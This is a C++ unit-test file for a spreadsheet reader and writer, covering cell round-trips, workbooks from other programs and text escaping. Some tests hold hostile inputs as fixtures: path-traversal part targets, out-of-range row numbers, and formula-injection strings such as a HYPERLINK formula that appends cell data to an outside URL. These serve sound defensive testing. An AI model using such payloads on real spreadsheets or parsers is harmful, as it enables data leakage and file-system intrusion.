#include "platform/office/SpreadsheetText.h"
#include "platform/office/office.h"
#include "platform/vb/Date.h"
#include "platform/vb/Error.h"
#include "platform/vb/Variant.h"
#include "support/RaisedNumber.h"

#include <QFile>
#include <QTemporaryDir>
#include <QXmlStreamReader>

#include <gtest/gtest.h>
#include <zip.h>

using namespace palvo;
using namespace palvo::office;

namespace {

// A zip package of these parts, each a text: the workbooks written by hand.
void writePackage(const QString& path, std::initializer_list<std::pair<const char*, const char*>> parts)
{
    int error = 0;
    zip_t* z = zip_open(QFile::encodeName(path).constData(), ZIP_CREATE | ZIP_TRUNCATE, &error);
    ASSERT_NE(z, nullptr);
    for (const auto& [name, xml] : parts) {
        zip_source_t* src = zip_source_buffer(z, xml, strlen(xml), 0);
        ASSERT_GE(zip_file_add(z, name, src, ZIP_FL_OVERWRITE), 0);
    }
    ASSERT_EQ(zip_close(z), 0);
}

// One part of a written package, empty when it is missing.
QByteArray packagePart(const QString& path, const char* name)
{
    int error = 0;
    zip_t* z = zip_open(QFile::encodeName(path).constData(), ZIP_RDONLY, &error);
    if (!z)
        return {};
    QByteArray xml;
    if (zip_file_t* f = zip_fopen(z, name, 0)) {
        char buffer[4096];
        for (zip_int64_t n; (n = zip_fread(f, buffer, sizeof buffer)) > 0;)
            xml.append(buffer, qsizetype(n));
        zip_fclose(f);
    }
    zip_close(z);
    return xml;
}

// A workbook written by hand, in the shapes other programs write: inline
// strings, cells without references, prefixed names, escapes, booleans,
// error values, a custom date format, the 1904 date system, a second sheet
// shown on opening.
void writeForeignWorkbook(const QString& path)
{
    writePackage(path, {
        {"[Content_Types].xml", "<?xml version=\"1.0\"?><Types/>"},
        {"xl/workbook.xml", "<?xml version=\"1.0\"?>"
            "<x:workbook xmlns:x=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\" "
            "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\">"
            "<x:workbookPr date1904=\"1\"/>"
            "<x:bookViews><x:workbookView activeTab=\"1\"/></x:bookViews>"
            "<x:sheets><x:sheet name=\"First\" sheetId=\"1\" r:id=\"rId1\"/>"
            "<x:sheet name=\"Accounts\" sheetId=\"2\" r:id=\"rId2\"/></x:sheets></x:workbook>"},
        {"xl/_rels/workbook.xml.rels", "<?xml version=\"1.0\"?><Relationships>"
            "<Relationship Id=\"rId1\" Target=\"worksheets/one.xml\"/>"
            "<Relationship Id=\"rId2\" Target=\"/xl/worksheets/two.xml\"/></Relationships>"},
        {"xl/styles.xml", "<?xml version=\"1.0\"?><styleSheet><numFmts><numFmt numFmtId=\"170\" formatCode=\"[$-409]d\\-mmm\\-yy\"/>"
            "<numFmt numFmtId=\"171\" formatCode=\"&quot;Rs.&quot;\\ #,##0.00\"/></numFmts>"
            "<cellXfs><xf numFmtId=\"0\"/><xf numFmtId=\"170\"/><xf numFmtId=\"171\"/></cellXfs></styleSheet>"},
        {"xl/worksheets/one.xml", "<?xml version=\"1.0\"?><worksheet><sheetData/></worksheet>"},
        {"xl/worksheets/two.xml", "<?xml version=\"1.0\"?><x:worksheet xmlns:x=\"main\"><x:sheetData>"
            "<x:row r=\"2\"><x:c t=\"inlineStr\"><x:is><x:t>Cash_x000D_Book</x:t></x:is></x:c>"
            "<x:c s=\"2\"><x:v>1500.5</x:v></x:c><x:c s=\"1\"><x:v>0</x:v></x:c>"
            "<x:c t=\"b\"><x:v>1</x:v></x:c><x:c t=\"e\"><x:v>#DIV/0!</x:v></x:c>"
            "<x:c t=\"inlineStr\"><x:is><x:t xml:space=\"preserve\">  </x:t></x:is></x:c></x:row>"
            "<x:row><x:c r=\"AA3\" t=\"str\"><x:f>A1</x:f><x:v>formula text</x:v></x:c></x:row>"
            "</x:sheetData></x:worksheet>"},
    });
}

// A one-sheet workbook with these relationships and this sheet part.
void writeWorkbook(const QString& path, const char* relationships, const char* sheet)
{
    writePackage(path, {{"xl/workbook.xml", "<workbook><sheets><sheet name=\"S\" r:id=\"rId1\"/></sheets></workbook>"},
                        {"xl/_rels/workbook.xml.rels", relationships},
                        {"xl/worksheets/s.xml", sheet}});
}

} // namespace

// Hostile packages are refused as workbooks, not read out of bounds.
TEST(Xlsx, RefusesPartsOutsideThePackageAndRowsOutOfRange)
{
    const char* plainRels = "<Relationships><Relationship Id=\"rId1\" Target=\"worksheets/s.xml\"/></Relationships>";
    const char* plainSheet = "<worksheet><sheetData><row r=\"3\"><c><v>7</v></c></row><row><c><v>8</v></c></row>"
                             "<row r=\"1048576\"><c><v>9</v></c></row></sheetData></worksheet>";
    const struct {
        const char* rels;
        const char* sheet;
    } refused[] = {
        {"<Relationships><Relationship Id=\"rId1\" Target=\"../../x.xml\"/></Relationships>", plainSheet},
        {"<Relationships><Relationship Id=\"rId1\" Target=\"/../x.xml\"/></Relationships>", plainSheet},
        {plainRels, "<worksheet><sheetData><row r=\"2147483647\"/><row/></sheetData></worksheet>"},
        {plainRels, "<worksheet><sheetData><row r=\"1048576\"/><row><c><v>1</v></c></row></sheetData></worksheet>"},
        {plainRels, "<worksheet><sheetData><row r=\"99999999999999999999\"/></sheetData></worksheet>"},
        {plainRels, "<worksheet><sheetData><row r=\"-1\"/></sheetData></worksheet>"},
    };
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("hostile.xlsx"));
    for (const auto& c : refused) {
        writeWorkbook(path, c.rels, c.sheet);
        EXPECT_EQ(RaisedNumber([&] { ReadWorkbook(path); }), NotAWorkbook) << c.rels << c.sheet;
    }

    // The same shapes within bounds read as before; an external link is no part.
    writeWorkbook(path,
                  "<Relationships><Relationship Id=\"rId1\" Target=\"./worksheets/../worksheets/s.xml\"/>"
                  "<Relationship Id=\"rId9\" TargetMode=\"External\" Target=\"../../../elsewhere.xlsx\"/>"
                  "</Relationships>",
                  plainSheet);
    const Workbook book = ReadWorkbook(path);
    EXPECT_EQ(book.sheets[0].cell(3, 1), QVariant(7.0));
    EXPECT_EQ(book.sheets[0].cell(4, 1), QVariant(8.0));
    EXPECT_EQ(book.sheets[0].cell(1048576, 1), QVariant(9.0));
}

TEST(Xlsx, WrittenCellsReadBackWithTheirKinds)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("book.xlsx"));
    XlsxWriter w;
    const int s1 = w.addSheet(QStringLiteral("List"));
    const int s2 = w.addSheet(QStringLiteral("Other"));
    const CellStyle bold{true, {}};
    w.setText(s1, 1, 1, QStringLiteral("LIST OF BOOKS"), bold);
    w.setText(s1, 3, 1, QStringLiteral("Name"), bold);
    w.setText(s1, 4, 1, QStringLiteral("Ünïcode & <xml>"));
    w.setNumber(s1, 4, 2, 1234.5, CellStyle{true, QStringLiteral("0.00")});
    w.setDate(s1, 4, 3, vb::MakeDate(2024, 4, 5));
    w.setValue(s1, 5, 1, QVariant(-7));
    w.setValue(s1, 5, 2, vb::Null(), bold);   // style only: reads as empty
    w.setText(s2, 2, 28, QStringLiteral("AB2"));
    w.fitColumns(s1);
    w.setActiveSheet(s2);
    w.save(path);

    const Workbook book = ReadWorkbook(path);
    ASSERT_EQ(book.sheets.size(), 2);
    EXPECT_EQ(book.sheets[0].name, QStringLiteral("List"));
    EXPECT_EQ(book.activeSheet, 1);
    EXPECT_EQ(book.ActiveSheet().cell(2, 28), QVariant(QStringLiteral("AB2")));
    const Sheet& s = book.sheets[0];
    EXPECT_EQ(s.cell(1, 1), QVariant(QStringLiteral("LIST OF BOOKS")));
    EXPECT_FALSE(s.cell(2, 1).isValid());
    EXPECT_EQ(s.cell(4, 1), QVariant(QStringLiteral("Ünïcode & <xml>")));
    EXPECT_EQ(s.cell(4, 2).metaType().id(), QMetaType::Double);
    EXPECT_DOUBLE_EQ(s.cell(4, 2).toDouble(), 1234.5);
    EXPECT_EQ(s.cell(4, 3).toDateTime(), vb::MakeDate(2024, 4, 5));
    EXPECT_DOUBLE_EQ(s.cell(5, 1).toDouble(), -7);
    EXPECT_FALSE(s.cell(5, 2).isValid());
    EXPECT_EQ(s.lastRow(), 5);
    EXPECT_EQ(s.lastColumn(), 3);
}

TEST(Xlsx, ReadsWorkbooksOfOtherPrograms)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("foreign.xlsx"));
    writeForeignWorkbook(path);
    const Workbook book = ReadXlsx(path);
    ASSERT_EQ(book.sheets.size(), 2);
    EXPECT_EQ(book.activeSheet, 1);
    const Sheet& s = book.ActiveSheet();
    EXPECT_EQ(s.name, QStringLiteral("Accounts"));
    EXPECT_EQ(s.cell(2, 1), QVariant(QStringLiteral("Cash\rBook")));
    EXPECT_DOUBLE_EQ(s.cell(2, 2).toDouble(), 1500.5);             // a currency format is no date
    EXPECT_EQ(s.cell(2, 3).toDateTime(), vb::MakeDate(1904, 1, 1));  // day 0 of the 1904 system
    EXPECT_EQ(s.cell(2, 4), QVariant(true));
    ASSERT_TRUE(IsCellError(s.cell(2, 5)));
    EXPECT_EQ(s.cell(2, 5).value<CellError>().code, QStringLiteral("#DIV/0!"));
    EXPECT_EQ(s.cell(2, 6), QVariant(QStringLiteral("  ")));
    EXPECT_EQ(s.cell(3, 27), QVariant(QStringLiteral("formula text")));
}

TEST(Xlsx, RefusesWhatIsNoWorkbook)
{
    QTemporaryDir dir;
    EXPECT_EQ(RaisedNumber([&] { ReadWorkbook(dir.filePath(QStringLiteral("missing.xlsx"))); }), vb::err::FileNotFound);
    QFile text(dir.filePath(QStringLiteral("notes.xlsx")));
    ASSERT_TRUE(text.open(QIODevice::WriteOnly));
    text.write("just some text");
    text.close();
    EXPECT_EQ(RaisedNumber([&] { ReadWorkbook(text.fileName()); }), NotAWorkbook);
    EXPECT_EQ(RaisedNumber([&] { ReadXlsx(text.fileName()); }), NotAWorkbook);
    EXPECT_EQ(RaisedNumber([&] { ReadXls(text.fileName()); }), NotAWorkbook);
    // A folder that does not exist cannot take the file.
    XlsxWriter w;
    w.addSheet();
    EXPECT_EQ(RaisedNumber([&] { w.save(dir.filePath(QStringLiteral("no/such/folder/book.xlsx"))); }),
              vb::err::PathNotFound);
}

TEST(Xlsx, ColumnNames)
{
    EXPECT_EQ(ColumnNumber(QStringLiteral("A")), 1);
    EXPECT_EQ(ColumnNumber(QStringLiteral("z")), 26);
    EXPECT_EQ(ColumnNumber(QStringLiteral("AA")), 27);
    EXPECT_EQ(ColumnNumber(QStringLiteral("XFD")), 16384);
    EXPECT_EQ(ColumnNumber(QStringLiteral("A1")), 0);
    EXPECT_EQ(ColumnNumber(QString()), 0);
}

// Texts a spreadsheet would take for a formula are kept as text; numbers,
// negative amounts included, stay numbers.
TEST(SpreadsheetText, ATextThatWouldStartAFormulaKeepsALeadingApostrophe)
{
    const struct {
        const char* text;
        const char* written;
    } cases[] = {
        {"=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")", "'=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")"},
        {"+91 98470 12345", "'+91 98470 12345"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tcmd", "'\tcmd"},
        {"\rcmd", "'\rcmd"},
        {"-inf", "'-inf"},
        {"-500", "-500"},
        {"-1,200.50", "-1,200.50"},
        {"+12.5", "+12.5"},
        {"St. Mary's = home", "St. Mary's = home"},
        {"", ""},
    };
    for (const auto& c : cases)
        EXPECT_EQ(SpreadsheetText(QString::fromLatin1(c.text)), QString::fromLatin1(c.written)) << c.text;
}

TEST(Xlsx, AFormulaLikeTextIsWrittenAsAStringCell)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("book.xlsx"));
    const QString formula = QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")");
    XlsxWriter w;
    const int s = w.addSheet(QStringLiteral("List"));
    w.setText(s, 1, 1, formula);
    w.setValue(s, 2, 1, QVariant(QStringLiteral("+1+1")));
    w.save(path);

    const QByteArray xml = packagePart(path, "xl/worksheets/sheet1.xml");
    EXPECT_FALSE(xml.contains("<f>")) << xml.constData();
    const Workbook book = ReadWorkbook(path);
    EXPECT_EQ(book.sheets[0].cell(1, 1), QVariant(formula));
    EXPECT_EQ(book.sheets[0].cell(2, 1), QVariant(QStringLiteral("+1+1")));
}

TEST(Xlsx, EveryTextReadsBackAsWrittenOrAsNearAsAWorkbookHolds)
{
    const QChar nul(u'\0');
    const QString lone = QString(QChar(char16_t(0xD83D)));
    const QString fffd = QString(QChar::ReplacementCharacter);
    const struct {
        QString text;
        QString readBack;
    } cases[] = {
        {QStringLiteral("Cash") + nul + QStringLiteral(" Book"), QStringLiteral("Cash") + fffd + QStringLiteral(" Book")},
        {QStringLiteral("a") + QChar(char16_t(0xFFFE)) + QChar(char16_t(0xFFFF)) + QStringLiteral("b"),
         QStringLiteral("a") + fffd + fffd + QStringLiteral("b")},
        {QStringLiteral("x") + lone + QStringLiteral("y"), QStringLiteral("x") + fffd + QStringLiteral("y")},
        {QStringLiteral("_x0041_ and _x005f_"), QStringLiteral("_x0041_ and _x005f_")},
        {QStringLiteral("__x0041__x12_ _X0041_ _xZZZZ_"), QStringLiteral("__x0041__x12_ _X0041_ _xZZZZ_")},
        {QStringLiteral("bell\x07 line\r\nnext\ttab"), QStringLiteral("bell\x07 line\r\nnext\ttab")},
        {QString::fromUtf8("\xF0\x9F\x98\x80 \xEF\xB7\x90"), QString::fromUtf8("\xF0\x9F\x98\x80 \xEF\xB7\x90")},
    };
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("book.xlsx"));
    XlsxWriter w;
    const int s = w.addSheet(QStringLiteral("List") + nul);
    int row = 0;
    for (const auto& c : cases)
        w.setText(s, ++row, 1, c.text);
    w.save(path);

    // Spreadsheet programs refuse a part that is not well-formed XML.
    for (const char* part : {"xl/sharedStrings.xml", "xl/workbook.xml"}) {
        QXmlStreamReader xml(packagePart(path, part));
        while (!xml.atEnd())
            xml.readNext();
        EXPECT_FALSE(xml.hasError()) << part << ": " << xml.errorString().toStdString();
    }
    const Workbook book = ReadWorkbook(path);
    ASSERT_EQ(book.sheets.size(), 1);
    EXPECT_EQ(book.sheets[0].name, QStringLiteral("List") + fffd);
    row = 0;
    for (const auto& c : cases)
        EXPECT_EQ(book.sheets[0].cell(++row, 1).toString(), c.readBack) << row;
}
